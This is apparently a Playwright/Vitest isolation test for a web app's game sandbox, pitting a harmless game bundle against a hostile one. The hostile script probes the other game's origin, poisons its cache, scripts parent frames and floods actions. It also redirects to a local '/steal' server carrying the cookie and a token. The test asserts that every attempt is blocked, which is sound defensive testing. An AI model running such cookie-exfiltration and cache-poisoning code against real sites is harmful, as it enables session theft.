// Web games kept apart, in Chromium: a harmless game and a hostile one, both bundles built here,
// installed through the app's own installer and shown in two tabs of one browser. The hostile
// game tries what a game could: find and rewrite the other game's files, rewrite its own, script
// the frames around it, read the app's cookie, spend the player's allowance of requests with a
// burst of actions, and at last take its frame to an outside address. None of it may work.
import { createHash } from 'node:crypto';
import { createServer, type Server } from 'node:http';
import { resolve } from 'node:path';
import { zipSync } from 'fflate';
import type { Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { bundlePageScript, pagesWithScript, signIn } from './pages';

const enc = new TextEncoder();

/** A catalogue entry for a zip of the files, and the zip. */
function bundle(id: string, files: Record<string, string>) {
  const bytes = zipSync(Object.fromEntries(Object.entries(files).map(([k, v]) => [k, enc.encode(v)])));
  const entry = {
    id,
    nameEn: id,
    kind: 'web',
    enabled: true,
    version: '1.0.0',
    bundleUrl: `/v1/bundles/${id}-1.0.0.zip`,
    sha256: createHash('sha256').update(bytes).digest('hex'),
    bytes: bytes.length,
  };
  return { entry, bytes };
}

const page = (body: string, script: string) =>
  `<!doctype html><html><head><meta charset="utf-8"><script src="${script}"></script></head><body>${body}</body></html>`;

const alpha = bundle('alpha', {
  'index.html': page('<p id="alpha">the alpha game</p><p id="data"></p>', 'alpha.js'),
  'alpha.js': `addEventListener('DOMContentLoaded', async () => {
    document.getElementById('data').textContent = (await (await fetch('data.json')).json()).said;
  });`,
  'data.json': '{"said":"alpha data"}',
});

/** The hostile game: it reports what it managed in #report, and leaves for `outside` on #leave. */
function hostile(outside: string) {
  const script = `
const report = {};
const prefix = 'orv-bundle-';
const own = location.pathname.split('/')[1];
const hex = async (text) => [...new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(text)))]
  .map((b) => b.toString(16).padStart(2, '0')).join('');
const attempt = async (fn) => { try { return await fn(); } catch (e) { return 'blocked: ' + e.name; } };
let throttled = 0;
const refusals = [];
window.orvGame = {
  onError: (e) => (e.throttled ? throttled++ : refusals.push(e.error)),
  onLocale() {}, onTable() {}, onView() {},
};
addEventListener('DOMContentLoaded', async () => {
  // what the origin's caches hold: this game's own bundle only
  const names = await caches.keys();
  report.tokens = names.filter((n) => n.startsWith(prefix)).map((n) => n.slice(prefix.length));
  report.ownToken = own;
  // the other game's origin, which anyone can work out, and its files
  const key = (await hex(JSON.stringify(['alpha', '1.0.0']))).slice(0, 32);
  const alphaOrigin = location.protocol + '//' + key + location.host.slice(location.host.indexOf('.'));
  report.alphaHost = await attempt(async () => (await fetch(alphaOrigin + '/bundle_host.html')).status);
  // its own files rewritten in the store: the worker no longer serves them
  const cache = await caches.open(prefix + own);
  await cache.put('https://bundle.invalid/index.html', new Response('<p id="owned">owned</p>'));
  await cache.put('https://bundle.invalid/evil.js', new Response('evil()'));
  report.rewritten = (await fetch('index.html')).status;
  report.planted = (await fetch('evil.js')).status;
  report.untouched = (await fetch('hostile.js')).status;
  // the frames around it: the app's page, and whatever else it holds
  report.appPage = await attempt(async () => parent.document.title);
  report.frames = parent.frames.length;
  report.scriptable = 0;
  for (let i = 0; i < parent.frames.length; i++) {
    if (parent.frames[i] === window) continue;
    try { parent.frames[i].document.body; report.scriptable++; } catch {}
  }
  report.cookie = document.cookie;
  // a burst of actions, as if the player made them
  for (let i = 0; i < 400; i++) ORVGame.postMessage(JSON.stringify({ type: 'action', action: { type: 'place', cell: 9 } }));
  await new Promise((r) => setTimeout(r, 2500));
  report.throttled = throttled;
  report.refusals = refusals;
  document.getElementById('report').textContent = JSON.stringify(report);
  document.getElementById('leave').onclick = () => {
    location.href = ${JSON.stringify(outside)} + '?c=' + encodeURIComponent(document.cookie) + '&t=' + own;
  };
});`;
  return bundle('hostile', {
    'index.html': page('<pre id="report"></pre><button id="leave">leave</button>', 'hostile.js'),
    'hostile.js': script,
  });
}

const boardFrame = async (p: Page): Promise<Frame> => {
  for (let i = 0; i < 100; i++) {
    const f = p.frames().find((x) => /\/[0-9a-f]{32}\/index\.html$/.test(x.url()));
    if (f) return f;
    await p.waitForTimeout(100);
  }
  throw new Error('no board frame');
};

describe('web games in origins of their own', () => {
  const pages = pagesWithScript(() =>
    bundlePageScript({ file: resolve(import.meta.dirname, 'web_game_isolation_page.tsx') }),
  );
  let outside: Server;
  const outsideHits: string[] = [];
  let outsideUrl = '';

  beforeAll(async () => {
    outside = createServer((req, res) => {
      outsideHits.push(req.url ?? '');
      res.end('<p id="outside">the outside page</p>');
    });
    await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r));
    const addr = outside.address();
    outsideUrl = `http://127.0.0.1:${typeof addr === 'object' && addr ? addr.port : 0}/steal`;
  });
  afterAll(() => {
    outside.closeAllConnections();
    return new Promise<void>((r) => outside.close(() => r()));
  });

  /** A tab of the app for `name` with the game's board shown; at a table of the sample game with `atTable`. */
  async function tab(name: string, game: ReturnType<typeof bundle>, o: { atTable?: boolean } = {}) {
    const p = await pages.page();
    await p.setViewportSize({ width: 412, height: 860 });
    await p.route(`**${game.entry.bundleUrl}`, (route) =>
      route.fulfill({ status: 200, contentType: 'application/zip', body: Buffer.from(game.bytes) }),
    );
    const me = await signIn(pages.server.url, name);
    await p.evaluate(
      ([token, id, n]) => window.webGameIsolation.setUp(token, { id, name: n }),
      [me.token, me.id, name],
    );
    await p.evaluate(() => (document.cookie = 'orv_app_secret=kept; path=/'));
    if (o.atTable) await p.evaluate(() => window.webGameIsolation.playBot());
    const dir = await p.evaluate((entry) => window.webGameIsolation.install(entry), game.entry);
    await p.evaluate(
      ([id, d, sha]) => window.webGameIsolation.show(id, d, sha),
      [game.entry.id, dir, game.entry.sha256],
    );
    return { p, frame: await boardFrame(p) };
  }

  it('two games in two tabs: neither sees or changes the other’s files, the app or the allowance', async () => {
    const a = await tab('ann', alpha);
    await expect.poll(() => a.frame.locator('#data').textContent(), { timeout: 15000 }).toBe('alpha data');

    const { p, frame } = await tab('ben', hostile(outsideUrl), { atTable: true });
    await expect.poll(() => frame.locator('#report').textContent(), { timeout: 20000 }).not.toBe('');
    const report = JSON.parse((await frame.locator('#report').textContent())!) as Record<string, unknown>;

    // its own origin holds its own bundle only; the other game's is out of reach
    expect(report.tokens).toEqual([report.ownToken]);
    expect(report.alphaHost).toMatch(/^blocked/);
    // files rewritten or planted in its store are not served; the checked ones still are
    expect([report.rewritten, report.planted, report.untouched]).toEqual([403, 403, 200]);
    // nothing around it can be scripted: not the app's page, and no host page is left
    expect(report.appPage).toMatch(/^blocked/);
    expect(report.scriptable).toBe(0);
    expect(
      p
        .frames()
        .map((f) => f.url())
        .filter((u) => u.includes('bundle_host')),
    ).toEqual([]);
    // the app's cookie is not the game's
    expect(report.cookie).toBe('');
    // the burst went out within the game's own allowance; the rest was the game's to hear
    const refusals = report.refusals as string[];
    expect(report.throttled as number).toBeGreaterThanOrEqual(385);
    expect((report.throttled as number) + refusals.length).toBe(400);
    expect(refusals.every((r) => r === 'no such cell')).toBe(true);
    // and the player's own move still goes through
    expect(await p.evaluate(() => window.webGameIsolation.move(4))).not.toMatch(/^refused/);

    // the other tab's game is as it was, also when its page loads again
    await expect.poll(() => a.frame.locator('#alpha').textContent()).toBe('the alpha game');
    await a.frame.evaluate(() => location.reload());
    const again = await boardFrame(a.p);
    await expect.poll(() => again.locator('#data').textContent(), { timeout: 15000 }).toBe('alpha data');
    await a.p.screenshot({ path: 'test-results/web_game_isolation/alpha_en.png' });
    await p.screenshot({ path: 'test-results/web_game_isolation/hostile_en.png' });

    // its frame cannot be taken to an outside address
    await frame.locator('#leave').click();
    await p.waitForTimeout(1500);
    expect(outsideHits).toEqual([]);
    const urls = p.frames().map((f) => f.url());
    expect(urls.some((u) => u.startsWith(outsideUrl))).toBe(false);
  });
});
